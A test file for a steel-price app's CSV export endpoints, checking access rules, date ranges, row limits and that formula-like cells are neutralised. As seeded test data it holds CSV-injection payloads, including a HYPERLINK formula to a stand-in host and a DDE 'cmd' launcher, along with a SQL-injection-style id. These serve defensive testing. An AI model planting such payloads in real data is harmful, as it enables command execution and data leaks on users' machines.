import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { readCsv } from '../../test/csv-read';
import { METAL_REFUSAL, SCRAP_REFUSAL } from '../src/quotes/rules';
import { MAX_EXPORT_ROWS, QUOTE_HEADERS } from '../src/quotes/exportRoutes';
import { buildTestApp, post, quickLogin, type TestApp } from './helper';

let t: TestApp;
const DAY = 86_400_000;

interface Session {
  id: number;
  auth: { authorization: string };
}

async function login(mobile: string): Promise<Session> {
  const { token, user_info } = await quickLogin(t.app, mobile);
  return { id: Number(user_info.userid), auth: { authorization: token } };
}

async function grant(s: Session, ends: { quote?: number; scrap?: number }): Promise<void> {
  await t.db
    .insertInto('memberships')
    .values({ user_id: s.id, quote_vip_endtime: ends.quote ?? 0, auction_vip_endtime: ends.scrap ?? 0, demand_vip_endtime: 0, updated_at: t.clock() })
    .execute();
}

async function api(path: string, fields: Record<string, string> = {}, s?: Session) {
  const res = await post(t.app, path, fields, s?.auth ?? {});
  return { status: res.statusCode, ...(res.json() as { code: number; msg: string; data: any }) };
}

let member: Session;
let metalOnly: Session;
let scrapOnly: Session;
let plain: Session;
let lapsed: Session;
let hostileQuote: number;
let hostileMill: number;
let seededMill: number;

const HOSTILE_NAME = '=HYPERLINK("http://x.example/?"&A1,"点我")';

beforeAll(async () => {
  t = await buildTestApp();
  [member, metalOnly, scrapOnly, plain, lapsed] = await Promise.all(
    ['13900150001', '13900150002', '13900150003', '13900150004', '13900150005'].map(login),
  );
  const later = t.clock() + 30 * DAY;
  await grant(member, { quote: later, scrap: later });
  await grant(metalOnly, { quote: later });
  await grant(scrapOnly, { scrap: later });
  await grant(lapsed, { quote: t.clock() - 1000, scrap: t.clock() - 1000 });

  const base = await t.db.selectFrom('quotes').select(['area_id', 'cate_id']).where('id', '=', 1).executeTakeFirstOrThrow();
  hostileQuote = Number(
    (await t.db.insertInto('quotes').values({ ...base, name: HOSTILE_NAME }).returning('id').executeTakeFirstOrThrow()).id,
  );
  await t.db
    .insertInto('quote_prices')
    .values([
      { quote_id: hostileQuote, info_date: '2026-03-02', ...base, price_low: 68000, price_high: 68400, ave_price: 68200, updown: null, updated_at: t.clock() },
      { quote_id: hostileQuote, info_date: '2026-03-03', ...base, price_low: 67980, price_high: 68380, ave_price: 68180, updown: -20, updated_at: t.clock() },
    ])
    .execute();

  const area = await t.db.selectFrom('mill_areas').select('id').where('type', '=', 1).orderBy('id').executeTakeFirstOrThrow();
  hostileMill = Number(
    (await t.db.insertInto('mills').values({ area_id: area.id, type: 1, name: '测试钢厂', short_name: '@SUM(1+1)' }).returning('id').executeTakeFirstOrThrow()).id,
  );
  const at = (day: string, hm: string) => Date.parse(`${day}T${hm}:00+08:00`);
  await t.db
    .insertInto('mill_adjustments')
    .values([
      { mill_id: hostileMill, day: '2026-03-03', content: '+1+cmd|\' /C calc\'!A0', create_time: at('2026-03-03', '09:30'), price: 2450 },
      { mill_id: hostileMill, day: '2026-03-03', content: '-20元/吨，调整后执行价格2430元/吨。', create_time: at('2026-03-03', '15:05'), price: 2430 },
      { mill_id: hostileMill, day: '2026-03-04', content: '\t=1+1\r\n第二行', create_time: at('2026-03-04', '08:00'), price: null },
    ])
    .execute();
  seededMill = Number((await t.db.selectFrom('mill_adjustments').select('mill_id').where('mill_id', '!=', hostileMill).executeTakeFirstOrThrow()).mill_id);
});
afterAll(() => t.close());

const QUOTE = 'quote/export_quote_history';
const MILL = 'quote/export_mill_history';

describe('who may export', () => {
  test.each([
    ['no login', () => undefined, 401, 401, ''],
    ['no membership', () => plain, 403, 403, ''],
    ['lapsed memberships', () => lapsed, 403, 403, ''],
    ['the metal membership only', () => metalOnly, 200, 403, SCRAP_REFUSAL],
    ['the scrap-steel membership only', () => scrapOnly, 403, 200, METAL_REFUSAL],
  ])('%s', async (_label, who, quoteCode, millCode, refusal) => {
    const q = await api(QUOTE, { quote_id: String(hostileQuote), from: '2026-03-01', to: '2026-03-31' }, who());
    const m = await api(MILL, { company_id: String(hostileMill), from: '2026-03-01', to: '2026-03-31' }, who());
    expect([q.code, m.code]).toEqual([quoteCode, millCode]);
    for (const r of [q, m]) if (r.code !== 200) expect(r.data?.csv).toBeUndefined();
    if (quoteCode === 403 && millCode === 403) {
      expect([q.msg, m.msg]).toEqual([METAL_REFUSAL, SCRAP_REFUSAL]);
    } else if (refusal) expect([q.msg, m.msg]).toContain(refusal);
  });
});

describe('bad ids and ranges', () => {
  test.each([
    ['no quote', { quote_id: '', from: '2026-03-01', to: '2026-03-31' }, 404, '该报价不存在'],
    ['an unknown quote', { quote_id: '999999', from: '2026-03-01', to: '2026-03-31' }, 404, '该报价不存在'],
    ['a quote id that is no number', { quote_id: '1 OR 1=1', from: '2026-03-01', to: '2026-03-31' }, 400, ''],
    ['no dates', { quote_id: '1' }, 400, '请选择正确的日期（YYYY-MM-DD）'],
    ['a date without padding', { quote_id: '1', from: '2026-3-1', to: '2026-03-31' }, 400, '请选择正确的日期（YYYY-MM-DD）'],
    ['a day the month lacks', { quote_id: '1', from: '2026-02-29', to: '2026-03-31' }, 400, '请选择正确的日期（YYYY-MM-DD）'],
    ['the start after the end', { quote_id: '1', from: '2026-04-01', to: '2026-03-31' }, 400, '开始日期不能晚于结束日期'],
    ['a year and a day', { quote_id: '1', from: '2025-03-01', to: '2026-03-02' }, 400, '导出范围不能超过一年'],
    ['a year from 29 February', { quote_id: '1', from: '2024-02-29', to: '2025-03-01' }, 400, '导出范围不能超过一年'],
  ])('the quote export refuses %s', async (_label, fields, code, msg) => {
    const r = await api(QUOTE, fields as Record<string, string>, member);
    expect(r.code).toBe(code);
    if (msg) expect(r.msg).toBe(msg);
    else expect(r.msg).not.toBe('');
  });

  test.each([
    ['no mill', { company_id: '', from: '2026-03-01', to: '2026-03-31' }, 404, '该钢厂不存在'],
    ['an unknown mill', { company_id: '999999', from: '2026-03-01', to: '2026-03-31' }, 404, '该钢厂不存在'],
    ['a year and a day', { company_id: '1', from: '2026-01-01', to: '2027-01-02' }, 400, '导出范围不能超过一年'],
  ])('the mill export refuses %s', async (_label, fields, code, msg) => {
    const r = await api(MILL, fields, member);
    expect([r.code, r.msg]).toEqual([code, msg]);
  });

  test('exactly a year is allowed, from 29 February to 28 February too', async () => {
    for (const [from, to] of [['2025-03-02', '2026-03-02'], ['2024-02-29', '2025-02-28']]) {
      expect((await api(QUOTE, { quote_id: String(hostileQuote), from, to }, member)).code).toBe(200);
    }
  });

  test('a range with no rows gives the header line alone', async () => {
    const r = await api(QUOTE, { quote_id: String(hostileQuote), from: '2020-01-01', to: '2020-12-31' }, member);
    expect(r.data.rows).toBe(0);
    expect(readCsv(r.data.csv)).toEqual([[...QUOTE_HEADERS]]);
  });
});

describe('the file', () => {
  test('opens as UTF-8 with Chinese headers; text cells that start like a formula are neutralised, numbers stay numbers', async () => {
    const r = await api(QUOTE, { quote_id: String(hostileQuote), from: '2026-03-01', to: '2026-03-31' }, member);
    expect(r.code).toBe(200);
    const csv: string = r.data.csv;
    expect(csv.charCodeAt(0)).toBe(0xfeff);
    expect(r.data.filename).toMatch(/\.csv$/);
    expect(r.data.filename).not.toMatch(/[\\/:*?"<>|]/);
    const lines = csv.slice(1).split('\r\n');
    expect(lines[0]).toBe('日期,品名,地区,最低价(元/吨),最高价(元/吨),现货价格(元/吨),涨跌(元/吨)');
    // Newest first, as on the screen; the first day has no change to show, so its cell is empty.
    expect(lines[1]).toBe(`2026-03-03,"'=HYPERLINK(""http://x.example/?""&A1,""点我"")",佛山,67980,68380,68180,-20`);
    expect(lines[2]).toMatch(/^2026-03-02,"'=HYPERLINK.*",佛山,68000,68400,68200,$/);
    expect(lines[3]).toBe('');
    expect(readCsv(csv)[1][1]).toBe(`'${HOSTILE_NAME}`);
  });

  test('the mill file: dates and times apart, every dangerous start neutralised, a missing price empty', async () => {
    const r = await api(MILL, { company_id: String(hostileMill), from: '2026-03-01', to: '2026-03-31' }, member);
    expect(r.code).toBe(200);
    expect(readCsv(r.data.csv)).toEqual([
      ['日期', '时间', '钢厂', '执行价格(元/吨)', '调价内容'],
      ['2026-03-04', '08:00:00', "'@SUM(1+1)", '', "'\t=1+1\r\n第二行"],
      ['2026-03-03', '15:05:00', "'@SUM(1+1)", '2430', "'-20元/吨，调整后执行价格2430元/吨。"],
      ['2026-03-03', '09:30:00', "'@SUM(1+1)", '2450', "'+1+cmd|' /C calc'!A0"],
    ]);
    expect(r.data.csv).toContain("\r\n2026-03-03,15:05:00,'@SUM(1+1),2430,'-20元/吨");
  });
});

describe('the rows are the history the screen shows', () => {
  test('the quote detail: its history rows for their range, and a year holds every day of the line', async () => {
    const detail = await api('quote/push_quote_detail', { quote_id: '1', line_type: '', time_type: '' }, member);
    const shown: { add_date: string; price: string; ave_price: number; updown: number | '' }[] = detail.data.time_data;
    expect(shown.length).toBeGreaterThan(1);
    const from = shown[shown.length - 1].add_date;
    const to = shown[0].add_date;
    const r = await api(QUOTE, { quote_id: '1', from, to }, member);
    const rows = readCsv(r.data.csv).slice(1);
    expect(r.data.rows).toBe(shown.length);
    expect(rows.map((c) => ({ add_date: c[0], price: `${c[3]}-${c[4]}`, ave_price: Number(c[5]), updown: c[6] === '' ? '' : Number(c[6]) }))).toEqual(
      shown.map((h) => ({ add_date: h.add_date, price: h.price, ave_price: h.ave_price, updown: h.updown })),
    );
    // The seeded history is shorter than a year, so a year's file holds every day the detail's line draws.
    const year = await api(QUOTE, { quote_id: '1', from: `${Number(to.slice(0, 4)) - 1}${to.slice(4)}`, to }, member);
    expect(readCsv(year.data.csv).slice(1).map((c) => c[0].slice(5))).toEqual([...detail.data.line_data.line_x].reverse());
  });

  test('the mill card: the adjustments of the same range, in the same order', async () => {
    const range = { from: '2000-01-01', to: '2000-12-31' };
    const latest = await t.db.selectFrom('mill_adjustments').select('day').where('mill_id', '=', seededMill).orderBy('day', 'desc').executeTakeFirstOrThrow();
    range.to = latest.day;
    range.from = `${Number(latest.day.slice(0, 4)) - 1}${latest.day.slice(4)}`;
    const board = await api('quote/fill_quote', { company_id: String(seededMill), ...range }, member);
    const shown: { short_name: string; content: string; create_time: string }[] = board.data.quote_list;
    expect(shown.length).toBeGreaterThan(0);
    const r = await api(MILL, { company_id: String(seededMill), ...range }, member);
    const rows = readCsv(r.data.csv).slice(1);
    expect(rows.map((c) => ({ short_name: c[2], content: c[4], create_time: `${c[0]} ${c[1]}` }))).toEqual(shown);
  });

  test('more rows than a file may hold are refused, not cut short', async () => {
    const area = await t.db.selectFrom('mill_areas').select('id').orderBy('id').executeTakeFirstOrThrow();
    const busy = Number((await t.db.insertInto('mills').values({ area_id: area.id, type: 1, name: '忙碌钢厂', short_name: '忙碌' }).returning('id').executeTakeFirstOrThrow()).id);
    const at = Date.parse('2026-03-03T09:00:00+08:00');
    const rows = Array.from({ length: MAX_EXPORT_ROWS + 1 }, (_, k) => ({ mill_id: busy, day: '2026-03-03', content: `第${k}次`, create_time: at + k * 1000 }));
    for (let k = 0; k < rows.length; k += 500) await t.db.insertInto('mill_adjustments').values(rows.slice(k, k + 500)).execute();
    const r = await api(MILL, { company_id: String(busy), from: '2026-03-03', to: '2026-03-03' }, member);
    expect([r.code, r.msg]).toEqual([400, '所选日期内记录过多，请缩小日期范围']);
  });
});
